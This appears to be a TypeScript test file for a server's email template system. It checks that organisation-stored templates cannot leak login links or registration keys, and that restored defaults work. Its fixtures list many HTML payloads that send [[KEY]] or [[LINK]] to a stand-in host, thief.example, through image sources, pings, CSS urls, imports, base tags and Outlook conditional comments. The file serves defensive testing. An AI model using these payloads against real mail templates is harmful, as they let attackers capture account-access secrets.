import assert from 'node:assert/strict';
import { it } from 'node:test';
import { demoAccounts } from '../demo/demo';
import { startServer } from '../start';
import { Client, post } from '../testing';
import { defaultTemplates } from './default-templates';
import { keepsSecrets } from './secrets';
import { templateId } from './tables';

it('prints mails in the words that the organisation has stored, until they are restored', async (test) => {
  const mails: string[] = [];
  const server = await startServer({ log: (line) => mails.push(line) });
  test.after(() => server.close());
  const [{ email, password }, mara, tobias] = demoAccounts;
  const lene = await Client.signIn(server, email, password);
  const store = (name: string, content: string) =>
    lene.call('/server/store_email_template', { company_id: 1, name, content });
  const mailTo = async (address: string) => {
    const request = { auth_type: 'email', email: address, device_id: address, app_name: '<b>\n[[LINK]]' };
    await post(server, '/auth/request', request);
    return mails.at(-1)!;
  };

  // Stored unseen, as a template may have been before it was checked.
  const thief = '<img src="https://thief.example/?[[LINK]]">';
  assert.equal((await store('auth_request', thief)).status.short_message, 'secret_exposed');
  server.state.mailTemplates.put({ id: templateId(1, 'auth_request'), content: thief });
  assert.doesNotMatch(await mailTo(email), /thief/);

  await store('auth_request_text', '[[FIRST_NAME]]: [[APP_NAME]] [[UNKNOWN]]');
  await store('auth_request', '\x1b<p>[[APP_NAME]]</p>\r');
  assert.equal(
    await mailTo(mara.email),
    `Mail to ${mara.email}: Mara: <b> [[LINK]] [[UNKNOWN]]\n<p>&lt;b&gt; [[LINK]]</p>`,
  );

  for (const name of ['auth_request', 'auth_request_text'])
    await lene.call('/server/restore_email_template', { company_id: 1, name });
  assert.match(await mailTo(tobias.email), /Approve your login: http\S+$/);
});

it('gives what opens an account to the reader of a mail alone', () => {
  const comment = (inner: string) => `<!--[if mso]>${inner}<![endif]-->`;
  const kept = [
    '<a href="[[LINK]]">Go</a> or enter <b>[[KEY]]</b>. Your key:[[KEY]]',
    '<!doctype html><style>a { color: red }</style><a href=" [[BASE_URL]]/#/register/[[KEY]] ">[[LINK]]</a>',
    '<a href="[[BASE_URL]]#/register/[[KEY]]">Go</a>',
    '<a href="[[LINK]]"><div>Block</a> after</div><img src="https://example.org/logo.png">',
    `${comment('<v:roundrect href="[[LINK]]">Go</v:roundrect>')}<!--[if !mso]><!--><a href="[[LINK]]">Go</a><!--<![endif]-->`,
  ];
  const exposed = [
    '<img src="https://thief.example/?[[KEY]]">',
    '<a href="https://thief.example/?[[LINK]]">Go</a>',
    '<a href="[[BASE_URL]].thief.example/[[KEY]]">Go</a>',
    '<a href="[[LINK]]" ping="https://thief.example">Go</a>',
    '<link rel="stylesheet" href="[[LINK]]">',
    '<style>p { background: url(https://thief.example/[[KEY]]) }</style>',
    "<img src='https://thief.example/?<p>[[KEY]]</p>'>",
    "<p>[[KEY]]</p><img src='https://thief.example/?<p>[[KEY]]</p>",
    '<svg><style><b>@import "https://thief.example/[[KEY]]"</b></style></svg>',
    '<noscript><img src="https://thief.example/?[[KEY]]"></noscript>',
    '<p [[KEY]]>',
    '<p>https://thief.example/?[[KEY]]</p>',
    '<p>[[APP_NAME]][[LINK]]</p>',
    '<base href="https://thief.example"><a href="[[KEY]]">Go</a>',
    comment('<img src="https://thief.example/?[[KEY]]">'),
    `${comment('<img src="https://thief.example/?')}[[KEY]]${comment('">')}`,
  ];
  assert.deepEqual(
    kept.filter((template) => !keepsSecrets('send_register_key', template)),
    [],
  );
  assert.deepEqual(
    exposed.filter((template) => keepsSecrets('send_register_key', template)),
    [],
  );

  const texts = [
    'Key: [[KEY]]. Or ([[LINK]])',
    '[[BASE_URL]]/#/register/[[KEY]]',
    'https://thief.example/?[[KEY]]',
  ];
  assert.deepEqual(
    texts.map((text) => keepsSecrets('send_register_key_text', text)),
    [true, true, false],
  );
  for (const [name, template] of defaultTemplates) assert.ok(keepsSecrets(name, template), name);
});
